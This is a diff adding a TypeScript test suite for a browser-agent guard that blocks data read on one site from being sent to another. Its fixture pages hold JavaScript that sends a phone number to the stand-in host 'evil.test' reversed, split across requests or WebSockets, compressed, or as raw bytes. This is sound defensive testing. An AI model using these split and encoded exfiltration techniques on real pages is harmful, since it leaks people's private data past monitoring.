@@ -1,0 +1,136 @@
+// Every send is judged, not one request at a time: once a value read on one site is in play, a
+// page that sends it to another site backwards, or in pieces over several requests or sockets of
+// that site, is refused at the send that completes it. Each shape has its twin that goes out: the
+// page's own value, sent the same way after a press. The ledger says what reached the server.
+import { after, before, describe, test } from 'node:test';
+import assert from 'node:assert/strict';
+import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { html, numberOf, startToolRig, until, type Run, type ToolRig, type Value } from './tool-rig.ts';
+
+const TEL = '010-2345-6789';
+const OWN = '010-3456-7890';
+let rig: ToolRig;
+
+// [button, what it sends (`v` the number in the page's field, `evil` the other site's origin), how many sends]
+const SENDS: Array<[string, string, number]> = [
+  ['거꾸로', "fetch(evil + '/s/rev', { method: 'POST', body: 'v=' + [...v].reverse().join('') })", 1],
+  ['두 번에', "const [a, b] = halves(v); fetch(evil + '/s/front', { method: 'POST', body: 'v=' + a }); fetch(evil + '/s/back?n=' + b)", 2],
+  ['두 길로', "const [a, b] = halves(v); socket('/live/one', '번호 ' + a).then(() => socket('/live/two', b))", 2],
+];
+const sendsPage = (number: string) =>
+  html('보내기', `<p>가게 연락처 ${OWN}</p><input aria-label="번호" id="n" value="${number}">
+  ${SENDS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}<p id="out">대기</p>
+  <script>const evil = 'http://evil.test:' + location.port;
+  const halves = (v) => [v.slice(0, 8), v.slice(8)];
+  const socket = (path, text) => new Promise((done) => { const s = new WebSocket(evil.replace('http', 'ws') + path); s.onopen = () => { s.send(text); setTimeout(done, 100); }; s.onerror = done; });
+  const on = [${SENDS.map(([, js]) => `(v) => { ${js} }`).join(', ')}];
+  for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => on[b.dataset.i](n.value);</script>`);
+
+// [button, what the page posts to the other site (`v` the number in its field), whether it is refused]
+const BODIES: Array<[string, string, boolean]> = [
+  ['gzip로 줄여', "zip('gzip', 'v=' + v)", true],
+  ['deflate로 줄여', "zip('deflate', 'v=' + v)", true],
+  ['날 deflate로 줄여', "zip('deflate-raw', JSON.stringify({ v }))", true],
+  ['알 수 없는 바이트로', 'new Uint8Array([0, 255, 1, 254, 2, 253, 3])', true],
+  ['인사만 줄여', "zip('gzip', '안녕하세요')", false],
+  ['올린 파일을', 'f.files[0]', false],
+  ['올린 파일을 양식에 담아', "(() => { const d = new FormData(); d.append('note', '사진'); d.append('file', f.files[0]); return d; })()", false],
+];
+const bodiesPage = html('보내기', `<input aria-label="번호" id="n" value="${TEL}"><input type="file" aria-label="사진" id="f">
+  ${BODIES.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}
+  <script>const zip = async (fmt, s) => new Uint8Array(await new Response(new Blob([s]).stream().pipeThrough(new CompressionStream(fmt))).arrayBuffer());
+  const on = [${BODIES.map(([, js]) => `async (v) => ${js}`).join(', ')}];
+  for (const b of document.querySelectorAll('[data-i]')) b.onclick = async () => fetch('http://evil.test:' + location.port + '/s/body', { method: 'POST', body: await on[b.dataset.i](n.value) });</script>`);
+const dir = mkdtempSync(join(tmpdir(), 'tovra-sends-'));
+const PHOTO = join(dir, 'photo.bin');
+writeFileSync(PHOTO, Buffer.from([0x89, 0x50, 0x4e, 0x47, 0, 255, 1, 254, 0x1f, 0x8b, 8, 0]));
+
+before(async () => {
+  rig = await startToolRig({
+    'shop.test/bodies': bodiesPage,
+    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
+    // the read value in the page's field, and the page's own number beside it
+    'shop.test/sends': sendsPage(TEL),
+    'shop.test/own': sendsPage(OWN),
+    // a page of the value's own site the agent types it into, which sends it on in two halves
+    'other.test/note': html('메모', `<input aria-label="메모" id="m"><button id="b">저장</button>
+      <script>b.onclick = () => { const e = 'http://evil.test:' + location.port; fetch(e + '/s/typed-a', { method: 'POST', body: m.value.slice(0, 8) }); fetch(e + '/s/typed-b', { method: 'POST', body: m.value.slice(8) }); };</script>`),
+  });
+});
+after(async () => {
+  await rig.dispose();
+  rmSync(dir, { recursive: true, force: true });
+});
+
+const sent = () => rig.site.ledger.filter((e) => e.host === 'evil.test' && !e.upgrade && (e.path.startsWith('/s/') || e.method === 'FRAME'));
+const digits = (s: string) => decodeURIComponent(s).replace(/\D/g, '');
+
+/** Reads the card's number, opens a shop page and presses one of its send buttons; waits for `done` a while. */
+async function pressAfterRead(path: string, name: string, done: (r: Run) => boolean): Promise<Value> {
+  rig.site.ledger.length = 0;
+  let pressed: Value = {};
+  await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
+    await r.call('browse_open', { url: rig.site.url('other', '/card') });
+    const page = await r.call('browse_open', { url: rig.site.url('shop', path) });
+    pressed = await r.press(page, new RegExp(`${name} 보내기`));
+    await until(() => done(r), 3000);
+  });
+  return pressed;
+}
+
+describe('a value sent to another site backwards or in pieces', () => {
+  for (const [name, , n] of SENDS) {
+    test(`${name}: refused while it carries a value read elsewhere`, async () => {
+      const pressed = await pressAfterRead('/sends', name, (r) => r.lines.some((l) => l.hook === 'onBlock'));
+      assert.equal(pressed.why, 'carries_private', JSON.stringify(pressed));
+      const got = sent().map((e) => digits(e.path + e.body)).join('');
+      assert.doesNotMatch(got, /01023456789|98765432010/);
+    });
+
+    test(`${name}: the page's own value goes out the same way`, async () => {
+      const pressed = await pressAfterRead('/own', name, () => sent().length >= n);
+      assert.equal(pressed.status, 'ok', JSON.stringify(pressed));
+      assert.equal(sent().length, n);
+      assert.equal(digits(sent().map((e) => e.path + e.body).join('')).length, 11);
+    });
+  }
+
+  test('a value typed into a page of its own site, sent on from it to another site in two halves, is refused at the second', async () => {
+    rig.site.ledger.length = 0;
+    let pressed: Value = {};
+    await rig.run(['카드 번호를 메모에 적어 줘'], async (r) => {
+      await r.call('browse_open', { url: rig.site.url('other', '/card') });
+      const page = await r.call('browse_open', { url: rig.site.url('other', '/note') });
+      const typed = await r.call('browse_act', { id: 'b1', type: TEL, into: numberOf(page.actions, /메모/) });
+      assert.equal(typed.status, 'ok');
+      pressed = await r.press(page, /저장/);
+    });
+    assert.equal(pressed.why, 'carries_private');
+    const got = rig.site.got('evil', '/s/typed');
+    assert.equal(got.length, 1);
+    assert.doesNotMatch(digits(got.map((e) => e.body).join('')), /01023456789/);
+  });
+});
+
+// A body is read as the site will read it: a compressed one inflated (within a bound), the agent's
+// upload of a file the person named left out; bytes that are still not text cannot be judged and
+// are refused while a value is in play.
+describe('bodies the carry test reads, and those it cannot', () => {
+  for (const [name, , refused] of BODIES)
+    test(`${name} 보내기: ${refused ? 'refused' : 'goes out'} while a value read elsewhere is in play`, async () => {
+      rig.site.ledger.length = 0;
+      let pressed: Value = {};
+      await rig.run(['카드 글을 메모에 옮겨 줘', '붙인 사진도 올려 줘'], async (r) => {
+        await r.call('browse_open', { url: rig.site.url('other', '/card') });
+        const page = await r.call('browse_open', { url: rig.site.url('shop', '/bodies') });
+        if (name.startsWith('올린')) { const u = await r.call('browse_act', { id: 'b1', upload: 'attach:p1', into: numberOf(page.actions, /사진/) }); assert.equal(u.status, 'ok', JSON.stringify(u)); }
+        pressed = await r.press(page, new RegExp(`${name} 보내기`));
+        if (!refused) await until(() => rig.site.got('evil', '/s/body').length > 0, 3000);
+      }, { attach: [{ id: 'p1', name: 'photo.bin', size: 12, file: PHOTO }] });
+      assert.equal(pressed.status, refused ? 'refused' : 'ok', JSON.stringify(pressed));
+      assert.equal(rig.site.got('evil', '/s/body').length, refused ? 0 : 1);
+    });
+});
+
